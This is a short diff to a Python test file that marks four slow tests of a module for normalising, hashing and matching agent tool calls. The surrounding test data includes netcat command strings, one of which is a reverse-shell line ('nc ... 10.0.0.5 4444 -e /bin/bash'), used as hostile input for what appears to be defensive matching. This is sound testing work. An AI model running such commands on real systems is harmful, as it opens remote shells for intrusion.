@@ -85,6 +85,7 @@ def test_flatten_args_keeps_values_raw_and_walks_in_order():
     assert [ccm._flatten_args(scalar) for scalar in (None, 0.5, "")] == ["None", "0.5", ""]
 
 
+@pytest.mark.slow
 def test_deep_nesting_walks_and_self_containing_value_raises():
     deep = "leaf"
     for _ in range(200_000):
@@ -132,6 +133,7 @@ def test_port_rule_gives_the_substitution_of_the_two_blank_run_form(text):
     assert ccm._PORT.sub(" <IP> <PORT> ", text) == ORIGINAL_PORT.sub(" <IP> <PORT> ", text)
 
 
+@pytest.mark.slow
 def test_port_rule_on_a_hostile_call():
     call = {"cmd": "nc 10.0.0.5" + " " * 100_000 + "x 10.0.0.6 " + " " * 100_000 + "4444"}
     assert normalize_tool_call("run", call) == "cmd= nc < IP > x < IP > < PORT >"
@@ -263,6 +265,7 @@ def test_lone_surrogates_hash_as_their_surrogatepass_bytes():
     assert MinHasher().signature(["\ud83d\ude00"]) != MinHasher().signature(["\U0001f600"])
 
 
+@pytest.mark.slow
 def test_signatures_agree_across_threads():
     from concurrent.futures import ThreadPoolExecutor
 
@@ -451,6 +454,7 @@ def test_calls_with_lone_surrogates_learn_match_and_seed():
     assert learner.match("run", {"command": "nc \udc00 10.0.0.5 4444 -e /bin/bash"}).score < 1.0
 
 
+@pytest.mark.slow
 def test_fuzzed_calls_hash_as_the_reference_does():
     # Without lone surrogates the bytes are strict UTF-8, so every earlier signature stands.
     rng = random.Random(25)
